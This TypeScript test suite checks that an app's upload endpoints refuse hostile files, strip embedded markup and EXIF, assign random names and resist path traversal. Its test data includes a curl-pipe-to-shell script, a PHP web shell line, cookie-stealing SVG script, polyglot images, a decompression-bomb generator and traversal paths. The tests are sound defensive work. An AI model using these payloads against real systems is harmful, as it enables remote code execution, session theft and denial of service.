// Hostile files on both upload endpoints: refused and nothing stored; a good image gets a name nobody chose.
import { crc32, deflateSync } from 'node:zlib';
import { existsSync } from 'node:fs';
import { readFile } from 'node:fs/promises';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { endpoints } from '../../../contract';
import type { Endpoint } from '../../../contract/define';
import sharp from 'sharp';
import { bmp, gif, GPS_PHOTO, jpeg, png, samePicture, webp } from '../images';
import { multipart } from '../testing';
import { checksum, filesUnder, startWorld, type SecurityServer } from './fixture';
import { succeeded, type Reply } from './forms';
import { tally } from './soak';

/**
 * 65,536 bytes. The oversize sample is built from this same value, so the two move together.
 */
const LIMIT = 64 * 1024;
/**
 * Set in beforeAll, so code that runs while the module loads must not read it.
 */
let s: SecurityServer;

beforeAll(async () => {
  s = await startWorld({ uploadMaxBytes: LIMIT });
});

afterAll(async () => {
  // The `?.` covers a startWorld that failed: the hook then adds no second error to the first.
  await s?.close();
});

/** A PNG with an extra chunk before its end, to make it as large as wanted. */
function paddedPng(bytes: number): Buffer {
  // A PNG chunk is length, type, data and CRC. The length counts the data alone, the CRC covers
  // type and data. With both right, the file's size is what sets it apart from an ordinary PNG.
  const p = png();
  const data = Buffer.alloc(bytes, 0x41);
  const len = Buffer.alloc(4);
  len.writeUInt32BE(data.length);
  const td = Buffer.concat([Buffer.from('tEXt'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(td));
  // The closing IEND chunk carries no data, so it is 12 bytes: 4 of length, 4 of type, 4 of CRC.
  // The new chunk must go before it, as nothing may follow the end.
  const iend = p.subarray(p.length - 12);
  return Buffer.concat([p.subarray(0, p.length - 12), len, td, crc, iend]);
}

const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(document.cookie)</script></svg>',
);
const HTML = Buffer.from('<!doctype html><html><body><script>alert(1)</script></body></html>');
const SCRIPT = Buffer.from('#!/bin/sh\ncurl http://127.0.0.1/x | sh\n');
const PHP = Buffer.from('<?php system($_GET["c"]); ?>');
/**
 * 33 bytes are the 8-byte signature and the complete IHDR chunk (4 + 4 + 13 + 4), so a check of
 * the start alone finds a proper PNG with a size.
 */
const PNG_SIG = png().subarray(0, 33);

/** A PNG with a text chunk before its end, holding `text`. */
function pngWithText(text: Buffer): Buffer {
  const p = png(4, 4);
  const len = Buffer.alloc(4);
  const td = Buffer.concat([Buffer.from('tEXtComment\0'), text]);
  // `td` begins with the four letters of the chunk type, which the length field must not count.
  len.writeUInt32BE(td.length - 4);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(td));
  return Buffer.concat([p.subarray(0, p.length - 12), len, td, crc, p.subarray(p.length - 12)]);
}

/** A complete greyscale PNG of w×h zero pixels: a few kilobytes that decode to w×h bytes. */
function bomb(w: number, h: number): Buffer {
  // The bytes left at zero matter too: colour type 0 is greyscale, and the last zero means no
  // interlacing. Byte 8 sets 8 bits per pixel, so one pixel is one byte.
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(w, 0);
  ihdr.writeUInt32BE(h, 4);
  ihdr[8] = 8;
  const chunk = (type: string, data: Buffer) => {
    const len = Buffer.alloc(4);
    len.writeUInt32BE(data.length);
    const td = Buffer.concat([Buffer.from(type), data]);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(crc32(td));
    return Buffer.concat([len, td, crc]);
  };
  // Each row starts with a filter byte, hence (w + 1) × h. For 8000×6000 that is 48,006,000 zero
  // bytes before compression, which deflate shrinks to a tiny part. Lengths and CRCs are right, so
  // a decoder finds no damage to stop at and would unpack the whole picture.
  return Buffer.concat([
    png().subarray(0, 8),
    chunk('IHDR', ihdr),
    chunk('IDAT', deflateSync(Buffer.alloc((w + 1) * h), { level: 9 })),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

/** The start of a bitmap with the old 12-byte header: w×h at 24 bits, `fileSize` claimed, `length` bytes in all. */
function coreBmpHeader(w: number, h: number, fileSize: number, length = 26): Buffer {
  // 14 bytes of file header and 12 of picture header make 26, which is also the pixel offset
  // written at position 10. Bytes past 26 stay zero. A 200×200 picture at 24 bits would need
  // 120,000 bytes of pixels behind this header.
  const b = Buffer.alloc(length);
  b.write('BM', 0, 'latin1');
  b.writeUInt32LE(fileSize, 2);
  b.writeUInt32LE(26, 10);
  b.writeUInt32LE(12, 14);
  // This old header holds width and height in 16 bits, so a value above 65,535 makes the write
  // throw.
  b.writeUInt16LE(w, 18);
  b.writeUInt16LE(h, 20);
  b.writeUInt16LE(1, 22);
  b.writeUInt16LE(24, 24);
  return b;
}

/** A bitmap header in front of HTML, with the sizes a content check reads and too few pixels behind them. */
const bmpHeaderWithHtml = () => Buffer.concat([coreBmpHeader(200, 200, 26 + HTML.length), HTML]);

// 17 bytes with a JPEG's start, a frame header and its end, and no picture
const TINY_JPEG = Buffer.from([
  0xff, 0xd8, 0xff, 0xc0, 0x00, 0x0b, 0x08, 0x00, 0x02, 0x00, 0x03, 0x01, 0x01, 0x11, 0x00, 0xff, 0xd9,
]);
// 30 bytes with a bitmap's header claiming 100×100 pixels
const TINY_BMP = coreBmpHeader(100, 100, 30, 30);
/**
 * The first 13 bytes are the header and screen description, the next 6 a palette of two colours.
 * The closing 0x3b is the GIF trailer, so both the start and the end look right and only the
 * middle gives the file away.
 */
const GIF_HTML = Buffer.concat([gif().subarray(0, 19), HTML, Buffer.from([0x3b])]);

/** Each hostile file: its bytes, the name and type the client claims. */
const HOSTILE: [string, Buffer, string, string][] = [
  ['a renamed script', SCRIPT, 'photo.png', 'image/png'],
  ['an HTML file', HTML, 'page.html', 'text/html'],
  ['HTML named as an image', HTML, 'photo.jpg', 'image/jpeg'],
  ['an SVG with script', SVG, 'icon.svg', 'image/svg+xml'],
  ['an SVG with script named as PNG', SVG, 'icon.png', 'image/png'],
  ['a polyglot: PNG header with HTML after it', Buffer.concat([PNG_SIG, HTML]), 'x.png', 'image/png'],
  ['a polyglot: complete PNG with HTML appended', Buffer.concat([png(), HTML]), 'x.png', 'image/png'],
  ['an empty file', Buffer.alloc(0), 'empty.png', 'image/png'],
  ['an oversize file', paddedPng(LIMIT + 1024), 'big.png', 'image/png'],
  ['a double extension', PHP, 'shell.php.png', 'image/png'],
  ['a double extension the other way', PHP, 'photo.png.php', 'application/x-php'],
  ['a wrong declared type', SCRIPT, 'photo.webp', 'image/webp'],
  ['a truncated PNG', png(8, 8).subarray(0, 40), 'cut.png', 'image/png'],
  ['a truncated JPEG', jpeg().subarray(0, 20), 'cut.jpg', 'image/jpeg'],
  ['a truncated WebP', webp().subarray(0, 24), 'cut.webp', 'image/webp'],
  ['a polyglot: GIF header with HTML after it', Buffer.concat([gif().subarray(0, 13), HTML]), 'x.gif', 'image/gif'],
  ['a truncated GIF', gif().subarray(0, 20), 'cut.gif', 'image/gif'],
  ['a truncated BMP', bmp(8, 8).subarray(0, 70), 'cut.bmp', 'image/bmp'],
  ['a GIF header and palette, then HTML with a script, then the trailer', GIF_HTML, 'x.gif', 'image/gif'],
  ['a BMP header with HTML for pixels', bmpHeaderWithHtml(), 'x.bmp', 'image/bmp'],
  ['a 17-byte "JPEG"', TINY_JPEG, 'x.jpg', 'image/jpeg'],
  ['a 30-byte "BMP"', TINY_BMP, 'x.bmp', 'image/bmp'],
  ['an HTML file named .html with a GIF header', GIF_HTML, 'page.html', 'text/html'],
  ['a decompression bomb: 8000×6000 PNG in a few kilobytes', bomb(8000, 6000), 'bomb.png', 'image/png'],
];

/** Good images that carry something else: stored, but only as a fresh encoding of their pixels. */
const CARRIERS: [string, Buffer, string[]][] = [
  ['a PNG with a script in a text chunk', pngWithText(Buffer.from('<script>alert(1)</script>')), ['<script']],
  ['a photo with the camera and GPS position in EXIF', GPS_PHOTO, ['VelmoraPhone', 'door of No. 8', 'Exif']],
  [
    'a JPEG with an HTML comment segment',
    Buffer.concat([jpeg().subarray(0, 2), Buffer.from([0xff, 0xfe, 0x00, HTML.length + 2]), HTML, jpeg().subarray(2)]),
    ['<html', '<script'],
  ],
];

/**
 * Sends one file through the app and returns the reply without judging it, so the same helper
 * serves refusals and successes.
 */
async function upload(
  ep: Endpoint,
  fields: Record<string, string>,
  file: { name: string; type: string; data: Buffer },
): Promise<Reply> {
  const m = multipart(fields, file);
  const res = await s.app.inject({
    method: 'POST',
    url: `/api/${ep.path}${ep.query ? `?${ep.query}` : ''}`,
    payload: m.payload,
    headers: m.headers,
  });
  let json: Record<string, unknown> | null = null;
  try {
    json = res.json();
  } catch {
    // A body that is not JSON becomes null instead of throwing. The hostile-file loop can then
    // record it as a fault and go on to the next file.
    json = null;
  }
  return { json, status: res.statusCode, raw: res.body };
}

/**
 * A function, because `s` is still unset when the module loads. The second endpoint also needs the
 * number of an order, here one that the delivery photo test below does not use.
 */
const targets = () =>
  [
    ['base/upfile', endpoints['base/upfile'], { token: s.world.A.manager.token }],
    [
      'base/upcomplete',
      endpoints['base/upcomplete'],
      { token: s.world.A.manager.token, sn: s.world.A.orders[4][0].sn },
    ],
  ] as const;

describe('uploads', () => {
  it('refuses every hostile file on both upload endpoints, with a message, and stores nothing', async () => {
    // Taken once before both endpoints and compared once after them, so the final check covers the
    // whole run of uploads.
    const before = await checksum(s.app, s.dataDir);
    // Faults are gathered instead of asserted one by one, so a single run names each file and
    // endpoint that misbehaved.
    const faults: string[] = [];
    for (const [name, ep, fields] of targets()) {
      for (const [what, data, filename, type] of HOSTILE) {
        const r = await upload(ep, fields, { name: filename, type, data });
        tally.add('hostile uploads');
        // The tally counts a reply as refused whatever its HTTP status; the stricter conditions
        // follow below.
        if (!succeeded(r, ep)) tally.add('hostile uploads refused');
        // A refusal must still be HTTP 200 with a JSON body. This branch comes first because the
        // last one reads r.json.msg and needs a body that is not null.
        if (r.status !== 200 || !r.json) faults.push(`${name} ${what}: HTTP ${r.status}`);
        else if (succeeded(r, ep)) faults.push(`${name} ${what}: stored (${r.raw})`);
        else if (typeof r.json.msg !== 'string' || r.json.msg === '') faults.push(`${name} ${what}: no message`);
      }
    }
    expect(faults).toEqual([]);
    expect(await checksum(s.app, s.dataDir)).toBe(before);
  });

  it('stores an image that carries markup or EXIF only as a fresh encoding of its pixels', async () => {
    const ep = endpoints['base/upfile'];
    for (const [what, data, markers] of CARRIERS) {
      // Each carrier is sent as x.png with type image/png, although two of them are JPEGs, so the
      // claimed type cannot be what gets them accepted.
      const r = await upload(ep, { token: s.world.A.manager.token }, { name: 'x.png', type: 'image/png', data });
      tally.add('hostile uploads');
      expect(r.json, what).toMatchObject({ status: 1 });
      // The returned path starts with a slash. path.join keeps it under the data directory, where
      // path.resolve would take it as absolute.
      const stored = await readFile(path.join(s.dataDir, (r.json!.info as { path: string }).path));
      // Searches the stored bytes for each marker and compares the ones found with an empty list,
      // so a failure names what survived.
      expect(
        markers.filter((m) => stored.includes(m)),
        what,
      ).toEqual([]);
      expect((await sharp(stored).metadata()).exif, what).toBeUndefined();
      // Guards the other side: dropping the extra data must not change the picture itself.
      expect(await samePicture(stored, data), what).toBe(true);
      tally.add('hostile uploads stored clean');
    }
  });

  it('stores a good image under a random name, whatever name and type the client gives', async () => {
    const ep = endpoints['base/upfile'];
    const paths: string[] = [];
    for (const [name, type] of [
      ['../../../evil.php', 'text/html'],
      ['..%2F..%2Fx.png', 'image/png'],
      ['photo.png', 'image/png'],
    ]) {
      const r = await upload(ep, { token: s.world.A.manager.token }, { name, type, data: png(4, 4) });
      expect(r.json).toMatchObject({ status: 1 });
      paths.push((r.json!.info as { path: string }).path);
    }
    // The three uploads have identical bytes, so three different paths show that the name does not
    // come from the content alone.
    expect(new Set(paths).size).toBe(3);
    for (const p of paths) {
      // The .png ending must hold even for the first upload, which claimed evil.php and text/html:
      // the extension follows the content and not the client.
      expect(p).toMatch(/^\/uploads\/\d{6}\/[0-9a-f]{32}\.png$/);
      expect(existsSync(path.join(s.dataDir, p))).toBe(true);
      const got = await s.app.inject({ method: 'GET', url: p });
      expect(got.statusCode).toBe(200);
      expect(got.headers['content-type']).toBe('image/png');
      expect(got.headers['x-content-type-options']).toBe('nosniff');
      expect(String(got.headers['content-security-policy'])).toContain('sandbox');
    }
    // nothing lands outside the upload folders
    const files = await filesUnder(s.dataDir);
    // The prefix test also lets through files whose names extend velmora.db, such as the journal
    // files SQLite keeps beside a database.
    expect(files.filter((f) => !f.startsWith('uploads/') && !f.startsWith('velmora.db'))).toEqual([]);
  });

  it('serves no path a request could steer out of the upload names', async () => {
    for (const url of [
      '/uploads/../velmora.db',
      '/uploads/%2e%2e/velmora.db',
      '/uploads/202401/x.html',
      '/uploads/..%2fvelmora.db',
      '/uploads/202401/' + 'a'.repeat(32) + '.svg',
    ]) {
      const got = await s.app.inject({ method: 'GET', url });
      expect(got.statusCode, url).toBeGreaterThanOrEqual(400);
      // A SQLite file begins with the words "SQLite format 3", so their absence shows that the
      // database was not sent as the body.
      expect(got.body).not.toContain('SQLite');
    }
  });

  it('keeps the delivery photo with its order when it is good', async () => {
    const ep = endpoints['base/upcomplete'];
    const order = s.world.A.orders[4][2];
    const r = await upload(
      ep,
      { token: s.world.A.manager.token, sn: order.sn },
      { name: 'p.jpg', type: 'image/jpeg', data: jpeg() },
    );
    // This endpoint reports success as code 200, while base/upfile uses status 1.
    expect(r.json).toMatchObject({ code: 200 });
    const photos = await s.app.db.selectFrom('order_photos').select('path').where('order_id', '=', order.id).execute();
    // Exactly one row: the photo is linked to this order, and it is stored once.
    expect(photos.length).toBe(1);
    expect(photos[0].path).toMatch(/^\/uploads\/\d{6}\/[0-9a-f]{32}\.jpg$/);
  });
});
